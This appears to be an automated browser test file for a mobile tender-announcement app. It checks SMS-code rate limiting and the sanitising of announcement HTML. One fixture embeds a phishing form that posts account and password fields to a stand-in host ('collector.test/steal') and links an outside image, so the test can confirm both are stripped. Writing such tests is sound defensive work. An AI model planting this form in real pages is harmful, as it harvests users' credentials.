// What a person meets of the service's defences in the system Chromium: a refused code
// request says why (at 390 and 320 px), the pages' policies raise no complaint of the
// browser, and an announcement whose content carries a form shows its text without the
// form, its outside picture asked for without the page's address.
import { join } from 'node:path';
import SQLite from 'better-sqlite3';
import { describe, expect, it } from 'vitest';
import { DATABASE_FILE } from '../../server/start';
import { executablePath, expectCleanPage, requireChromiumInCI, screenshot, shownScreen, signInBySms, useBrowserRig } from './support';

const FORM_NOTICE = {
  id: 'cement-form-1',
  title: '表单测试公告',
  content: [
    '<p>报名须知：请携带资料到现场报名。</p>',
    '<form action="https://collector.test/steal" method="post"><p>输入账号</p><input name="account"><input type="password" name="pwd">',
    '<select name="city"><option>北京</option></select><textarea name="note">备注</textarea><button type="submit">提交报名</button></form>',
    '<p><img src="https://img.collector.test/banner.png" alt="外站图片"></p>',
  ].join(''),
};

requireChromiumInCI();

describe.skipIf(!executablePath)('ready for the public', () => {
  const journeys = useBrowserRig();

  it.each([
    [390, '13966660390'],
    [320, '13966660320'],
  ])('at %i px tells why a second code within the minute is refused', async (width, phone) => {
    const { page, watch } = await journeys.openPhone({ viewport: { width, height: 740 }, permissions: ['notifications'] });
    await page.locator('.tabbar').getByRole('tab', { name: '我的' }).tap();
    await page.locator('.main-screen__tab:visible').getByRole('button', { name: '点击登录' }).tap();
    const askCode = async () => {
      const login = page.locator('.login');
      await login.getByPlaceholder('请输入手机号').fill(phone);
      await login.getByRole('button', { name: '获取验证码' }).tap();
    };
    await askCode();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('发送成功');
    // A reloaded login screen starts without a countdown; the service still holds the minute.
    await page.reload();
    await askCode();
    await expect.poll(() => page.locator('.van-toast__text:visible').innerText()).toBe('发送过于频繁，请稍后再试');
    expect(await page.locator('.login .phone-code__button').innerText()).toBe('获取验证码');
    await expect.poll(() => page.locator('.van-toast:visible').getAttribute('class')).not.toMatch(/-enter-/);
    await screenshot(page, `readiness-code-refused-${width}`);
    await expectCleanPage(page, watch);
  });

  it('shows an announcement’s text without its form, and fetches nothing of its outside picture', async () => {
    const sqlite = new SQLite(join(journeys.rig().dataDir, DATABASE_FILE));
    try {
      sqlite.pragma('busy_timeout = 5000');
      sqlite
        .prepare(`INSERT INTO notices (id, kind, category, title, city_code, region_name, label, money, content, released_at)
           VALUES (?, 1, 1, ?, '110100', '北京市', '公开招标', '预算10.00万元', ?, ?)`)
        .run(FORM_NOTICE.id, FORM_NOTICE.title, FORM_NOTICE.content, Date.now());
    } finally {
      sqlite.close();
    }
    const { page, watch } = await journeys.openPhone({ permissions: ['notifications'] });
    await signInBySms(page, journeys.rig().url, '13966660001');
    // A shared link opens the announcement.
    await page.goto(`${journeys.rig().url}/#/pages/announcement/announcementDetail?id=${FORM_NOTICE.id}`);
    const body = shownScreen(page, 'pages/announcement/announcementDetail').locator('.rich-text');
    await expect.poll(() => body.innerText()).toContain('报名须知');
    const left = await body.evaluate((root) => ({
      controls: root.querySelectorAll('form, input, button, select, option, textarea').length,
      text: root.textContent ?? '',
      pictures: Array.from(root.querySelectorAll('img')).map((img) => img.getAttribute('src')),
    }));
    expect(left.controls).toBe(0);
    expect(left.text).toContain('输入账号');
    expect(left.pictures).toEqual([null]);
    await screenshot(page, 'readiness-form-notice');
    // Nothing was asked of the other host, so the page's policy has nothing to refuse.
    await watch.quiet();
    expect(watch.problems).toEqual([]);
  });
});
